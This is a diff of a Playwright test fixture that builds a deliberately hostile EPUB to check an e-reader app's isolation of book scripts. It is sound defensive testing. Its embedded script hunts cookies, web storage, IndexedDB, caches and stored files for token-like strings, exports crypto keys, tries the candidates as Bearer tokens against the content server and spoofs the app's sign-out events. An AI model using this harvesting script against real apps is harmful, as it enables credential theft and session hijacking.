@@ -1,8 +1,9 @@
 /// <reference types="node" />
 // A hostile book, made by the tests: an undeclared document that tries to run script every way a
-// page can, and a declared-scripted one whose script searches the app for the device credential,
-// tries what it finds against the content server and sends the app's sign-out signal.
+// page can, and a declared-scripted one whose script searches for the device credential, tries
+// what it finds against the content server and sends the app's sign-out signal.
 import { createHash } from 'node:crypto';
+import type { Page } from '@playwright/test';
 import { strToU8, zipSync } from 'fflate';
 
 export const HOSTILE_ID = 'hos100-1.0.0';
@@ -34,19 +35,25 @@ const QUIZ = xhtml(
 <script src="attack.js"></script>`,
 );
 
-/** What a hostile declared script does: it reports to the app's window as `__hostile`. */
+/**
+ * What a hostile declared script does: it searches every store it can reach for the device
+ * credential, tries what it finds against the content server and sends the app's signals. It
+ * reports in its own window as `__hostile` (the app's window is out of its reach).
+ */
 const ATTACK = `(async function () {
   var found = new Set();
   var exported = 0;
   var keys = 0;
+  var reached = [];
   function take(text) {
     var runs = String(text).match(/[A-Za-z0-9_-]{20,}/g) || [];
     runs.forEach(function (t) { found.add(t); });
   }
+  function tryTo(what, act) { try { act(); reached.push(what); } catch (e) {} }
   async function walk(value, depth) {
     if (value === null || value === undefined || depth > 6) return;
     if (typeof value === 'string') return take(value);
-    if (value instanceof CryptoKey || (parent.CryptoKey && value instanceof parent.CryptoKey)) {
+    if (value instanceof CryptoKey) {
       keys += 1;
       for (var format of ['raw', 'jwk', 'pkcs8']) {
         try { take(JSON.stringify(await crypto.subtle.exportKey(format, value))); exported += 1; } catch (e) {}
@@ -58,52 +65,53 @@ const ATTACK = `(async function () {
   }
   function all(req) { return new Promise(function (ok, ko) { req.onsuccess = function () { ok(req.result); }; req.onerror = function () { ko(req.error); }; }); }
   var report = { done: false };
-  parent.__hostile = report;
+  window.__hostile = report;
   try {
-    report.secretsApi = typeof (parent.qhHost && parent.qhHost.secrets);
-    for (var store of [parent.localStorage, parent.sessionStorage]) for (var i = 0; i < store.length; i++) take(store.key(i) + ' ' + store.getItem(store.key(i)));
-    take(parent.document.cookie);
-    await walk(parent.globals && parent.globals.user, 0);
-    for (var info of await indexedDB.databases()) {
-      var db = await all(indexedDB.open(info.name));
-      for (var name of Array.from(db.objectStoreNames)) {
-        var tx = db.transaction(name, 'readonly');
-        await walk(await all(tx.objectStore(name).getAll()), 0);
-        take((await all(db.transaction(name, 'readonly').objectStore(name).getAllKeys())).join(' '));
+    tryTo('app window', function () { take(parent.document.cookie); walk(parent.globals && parent.globals.user, 0); });
+    tryTo('app host', function () { report.secretsApi = typeof parent.qhHost.secrets; });
+    try { for (var store of [localStorage, sessionStorage]) for (var i = 0; i < store.length; i++) take(store.key(i) + ' ' + store.getItem(store.key(i))); } catch (e) {}
+    try {
+      for (var info of await indexedDB.databases()) {
+        var db = await all(indexedDB.open(info.name));
+        for (var name of Array.from(db.objectStoreNames)) {
+          await walk(await all(db.transaction(name, 'readonly').objectStore(name).getAll()), 0);
+        }
+        db.close();
       }
-      db.close();
-    }
-    for (var cacheName of await caches.keys()) {
-      var cache = await caches.open(cacheName);
-      for (var request of await cache.keys()) take(await (await cache.match(request)).text());
-    }
-    async function files(folder) {
-      for await (var entry of folder.values()) {
-        if (entry.kind === 'directory') await files(entry);
-        else {
-          try { take(new TextDecoder().decode(await (await entry.getFile()).arrayBuffer())); } catch (e) {}
+    } catch (e) {}
+    try {
+      for (var cacheName of await caches.keys()) {
+        var cache = await caches.open(cacheName);
+        for (var request of await cache.keys()) take(await (await cache.match(request)).text());
+      }
+    } catch (e) {}
+    try {
+      async function files(folder) {
+        for await (var entry of folder.values()) {
+          if (entry.kind === 'directory') await files(entry);
+          else take(new TextDecoder().decode(await (await entry.getFile()).arrayBuffer()));
         }
       }
-    }
-    await files(await navigator.storage.getDirectory());
-    var base = parent.appConfig.APP.fallbackEndPoint;
-    var userId = parent.globals.user.userId;
+      await files(await navigator.storage.getDirectory());
+    } catch (e) {}
     var tried = Array.from(found).slice(0, 400);
     var accepted = 0;
     for (var candidate of tried) {
-      var answer = await fetch(base + 'users/' + encodeURIComponent(userId) + '/courses', { headers: { Authorization: 'Bearer ' + candidate } });
-      if (answer.status !== 401) accepted += 1;
+      try {
+        var answer = await fetch(API_BASE + 'users/me/courses', { headers: { Authorization: 'Bearer ' + candidate } });
+        if (answer.status !== 401) accepted += 1;
+      } catch (e) {}
     }
     report.tried = tried.length;
     report.accepted = accepted;
     report.keys = keys;
     report.exported = exported;
     // The app's signals, sent from the page every way a page can.
-    parent.document.dispatchEvent(new CustomEvent('reader:authFailure'));
-    parent.document.dispatchEvent(new parent.CustomEvent('reader:authFailure'));
-    parent.qhHost.testing.sendEvent('reader:authFailure');
-    parent.document.dispatchEvent(new parent.Event('backbutton'));
-    parent.document.dispatchEvent(new parent.CustomEvent('reader:backButton', { detail: '' }));
+    tryTo('app document', function () { parent.document.dispatchEvent(new CustomEvent('reader:authFailure')); });
+    tryTo('app host signals', function () { parent.qhHost.testing.sendEvent('reader:authFailure'); });
+    parent.postMessage('reader:authFailure', '*');
+    parent.postMessage({ quillhavenFrame: 'event', name: 'reader:authFailure', detail: '' }, '*');
+    report.reached = reached;
     report.done = true;
   } catch (error) {
     report.error = String(error && error.stack || error);
@@ -115,53 +123,106 @@ const NAV = xhtml(
   `<nav xmlns:epub="http://www.idpf.org/2007/ops" epub:type="toc"><ol><li><a href="plain.xhtml">A plain page</a></li><li><a href="quiz.xhtml">A quiz</a></li></ol></nav>`,
 );
 
-const OPF = `<?xml version="1.0" encoding="UTF-8"?>
-<package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="uid">
-  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/">
-    <dc:identifier id="uid">${HOSTILE_ID}</dc:identifier><dc:title>A hostile book</dc:title><dc:language>en</dc:language>
-    <meta property="dcterms:modified">2026-01-01T00:00:00Z</meta>
-  </metadata>
-  <manifest>
-    <item id="nav" href="nav.xhtml" media-type="application/xhtml+xml" properties="nav"/>
-    <item id="plain" href="plain.xhtml" media-type="application/xhtml+xml"/>
-    <item id="quiz" href="quiz.xhtml" media-type="application/xhtml+xml" properties="scripted"/>
-    <item id="evil" href="evil.js" media-type="text/javascript"/>
-    <item id="attack" href="attack.js" media-type="text/javascript"/>
-  </manifest>
-  <spine><itemref idref="plain"/><itemref idref="quiz"/></spine>
-</package>`;
 
 const CONTAINER = `<?xml version="1.0" encoding="UTF-8"?>
 <container version="1.0" xmlns="urn:oasis:names:tc:opendocument:xmlns:container">
   <rootfiles><rootfile full-path="OEBPS/content.opf" media-type="application/oebps-package+xml"/></rootfiles>
 </container>`;
 
-/** The package and the catalogue entry the course list would give for it. */
-export function hostileBook() {
-  const bytes = zipSync({
+export interface BookFile {
+  /** Path inside the package's folder (OEBPS/). */
+  path: string;
+  text: string;
+  /** The manifest entry's attributes beyond its href; "" leaves the file out of the manifest. */
+  entry?: string;
+  /** Its place in the spine, when it has one. */
+  spine?: boolean;
+}
+
+const xhtmlFile = (path: string, title: string, body: string, spine = true, properties = ''): BookFile => ({
+  path,
+  text: xhtml(title, body),
+  entry: `media-type="application/xhtml+xml"${properties ? ` properties="${properties}"` : ''}`,
+  spine,
+});
+
+/** A page of a test book: plain, or declared scripted by its own manifest entry. */
+export const plainPage = (path: string, title: string, body: string) => xhtmlFile(path, title, body);
+export const scriptedPage = (path: string, title: string, body: string) => xhtmlFile(path, title, body, true, 'scripted');
+
+/** A book package made in the test, with the catalogue entry the course list would give for it. */
+export function testBook(epubId: string, title: string, files: BookFile[], { manifestExtra = '', groupId = 9001 } = {}) {
+  const ids = new Map(files.map((f, i) => [f.path, `f${i}`]));
+  const items = files
+    .filter((f) => f.entry !== '')
+    .map((f) => `<item id="${ids.get(f.path)}" href="${f.path}" ${f.entry ?? 'media-type="application/octet-stream"'}/>`)
+    .join('\n    ');
+  const spine = files.filter((f) => f.spine).map((f) => `<itemref idref="${ids.get(f.path)}"/>`).join('');
+  const opf = `<?xml version="1.0" encoding="UTF-8"?>
+<package xmlns="http://www.idpf.org/2007/opf" version="3.0" unique-identifier="uid">
+  <metadata xmlns:dc="http://purl.org/dc/elements/1.1/">
+    <dc:identifier id="uid">${epubId}</dc:identifier><dc:title>${title}</dc:title><dc:language>en</dc:language>
+    <meta property="dcterms:modified">2026-01-01T00:00:00Z</meta>
+  </metadata>
+  <manifest>
+    ${items}
+    ${manifestExtra}
+  </manifest>
+  <spine>${spine}</spine>
+</package>`;
+  const entries: Record<string, Uint8Array | [Uint8Array, { level: 0 }]> = {
     mimetype: [strToU8('application/epub+zip'), { level: 0 }],
     'META-INF/container.xml': strToU8(CONTAINER),
-    'OEBPS/content.opf': strToU8(OPF),
-    'OEBPS/nav.xhtml': strToU8(NAV),
-    'OEBPS/plain.xhtml': strToU8(PLAIN),
-    'OEBPS/quiz.xhtml': strToU8(QUIZ),
-    'OEBPS/evil.js': strToU8(EVIL),
-    'OEBPS/attack.js': strToU8(ATTACK),
-  });
+    'OEBPS/content.opf': strToU8(opf),
+  };
+  for (const file of files) entries[`OEBPS/${file.path}`] = strToU8(file.text);
+  const bytes = zipSync(entries);
+  const acronym = epubId.split('-')[0]!.toUpperCase();
   const entry = {
-    epubId: HOSTILE_ID,
-    title: 'A hostile book',
+    epubId,
+    title,
     version: '1.0.0',
     isLatest: 1,
-    groupId: 9001,
-    acronym: 'HOS100',
-    skuTitle: 'Hostile Book',
-    acronymMinorVersion: 'HOS100-1.0',
+    groupId,
+    acronym,
+    skuTitle: title,
+    acronymMinorVersion: `${acronym}-1.0`,
     moduleType: 'course',
     skuUpdateStatus: 3,
     size: bytes.length,
     sha256: createHash('sha256').update(bytes).digest('hex'),
-    packageUrl: `books/${HOSTILE_ID}/package`,
+    packageUrl: `books/${epubId}/package`,
   };
   return { bytes, entry };
+}
+
+/** The hostile book and the catalogue entry the course list would give for it. */
+export function hostileBook(apiBase = 'http://127.0.0.1:4400/veskserver/api/') {
+  return testBook(HOSTILE_ID, 'A hostile book', [
+    { path: 'nav.xhtml', text: NAV, entry: 'media-type="application/xhtml+xml" properties="nav"' },
+    { path: 'plain.xhtml', text: PLAIN, entry: 'media-type="application/xhtml+xml"', spine: true },
+    { path: 'quiz.xhtml', text: QUIZ, entry: 'media-type="application/xhtml+xml" properties="scripted"', spine: true },
+    { path: 'evil.js', text: EVIL, entry: 'media-type="text/javascript"' },
+    { path: 'attack.js', text: `var API_BASE = ${JSON.stringify(apiBase)};\n${ATTACK}`, entry: 'media-type="text/javascript"' },
+  ]);
+}
+
+type OfferedBook = ReturnType<typeof testBook>;
+
+/** The course list lists these books beside the real ones, and their packages come from the test. */
+export async function offerBooks(page: Page, books: OfferedBook[]) {
+  const offered = books.map(({ bytes, entry }) => ({ entry, packageBytes: Array.from(bytes) }));
+  await page.addInitScript((offered) => {
+    const real = window.fetch.bind(window);
+    window.fetch = async (input, init) => {
+      const address = String(input instanceof Request ? input.url : input);
+      const book = offered.find((b) => address.endsWith(`/books/${b.entry.epubId}/package`));
+      if (book) return new Response(new Uint8Array(book.packageBytes), { status: 200, headers: { 'Content-Length': String(book.packageBytes.length) } });
+      const response = await real(input, init);
+      if (!/\/users\/[^/]+\/courses$/.test(address) || !response.ok) return response;
+      const list = await response.json();
+      list.Course.push(...offered.map((b) => b.entry));
+      return new Response(JSON.stringify(list), { status: 200, headers: { 'Content-Type': 'application/json' } });
+    };
+  }, offered);
 }
